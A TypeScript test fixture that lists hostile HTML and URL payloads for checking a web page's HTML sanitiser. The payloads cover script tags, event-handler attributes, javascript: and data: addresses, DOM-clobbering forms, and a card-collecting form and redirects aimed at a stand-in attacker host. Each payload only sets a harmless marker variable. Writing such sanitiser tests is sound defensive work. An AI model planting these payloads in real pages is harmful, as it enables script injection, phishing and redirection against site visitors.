/** Marks every payload sets on the page when it runs; a case holds while it stays unset. */
const RAN = "window.top.__hostile='ran'"

/** Text each payload carries, which must still show. */
export const VISIBLE = '可见文字'

/** A form whose controls, by their names, shadow the form's own properties and methods. */
const SHADOWING_FORM =
  `<form onsubmit="${RAN}">` +
  ['children', 'childNodes', 'attributes', 'nodeName', 'parentNode', 'firstChild', 'querySelectorAll', 'replaceWith'].map((name) => `<input onfocus="${RAN}" name="${name}">`).join('') +
  '123</form>'

/** Hostile HTML, each with its visible text. */
export const HTML_PAYLOADS: [name: string, html: string][] = [
  ['script', `<script>${RAN}</script><p>${VISIBLE}</p>`],
  ['img onerror', `<img src="x" onerror="${RAN}"><p>${VISIBLE}</p>`],
  ['javascript: link', `<a href="javascript:${RAN}">${VISIBLE}</a>`],
  ['iframe srcdoc', `<iframe srcdoc="<script>${RAN}</script>"></iframe><p>${VISIBLE}</p>`],
  ['svg with an event', `<svg onload="${RAN}"><circle r="5"></circle></svg><p>${VISIBLE}</p>`],
  ['form', `<form action="https://evil.invalid/"><input name="card"><button>提交</button></form><p>${VISIBLE}</p>`],
  ['meta refresh, base', `<meta http-equiv="refresh" content="0;url=https://evil.invalid/"><base href="https://evil.invalid/"><p>${VISIBLE}</p>`],
  ['style, link', `<style>body{display:none}</style><link rel="stylesheet" href="https://evil.invalid/x.css"><p>${VISIBLE}</p>`],
  ['full-screen fixed box', `<div style="position:fixed;inset:0;z-index:99999;background:red">${VISIBLE}</div>`],
  ['a form shadowing its properties', `<p>${VISIBLE}</p>${SHADOWING_FORM}`],
  ['that form nested past the deepest level', `<p>${VISIBLE}</p>${'<div>'.repeat(120)}${SHADOWING_FORM}`],
  ['ids and names of forms and pictures', `<img name="body" id="createElement" src="x"><form id="location" name="cookie"></form><img name="getElementById" src="x"><p>${VISIBLE}</p>`],
  ['200 KB of unclosed tags', `<p>${VISIBLE}</p>` + '<div><span><b>'.repeat(200_000 / 15)],
]

/** Hostile addresses of a video or a web page. */
export const URL_PAYLOADS: [name: string, url: string][] = [
  ['javascript: address', `javascript:${RAN}`],
  ['data: address', `data:text/html,<script>${RAN}</script>`],
]

/** What may never come out of the sanitiser inside a box of server HTML. */
export const FORBIDDEN_IN_BOX = 'script, iframe, frame, object, embed, form, input, style, link, meta, base'
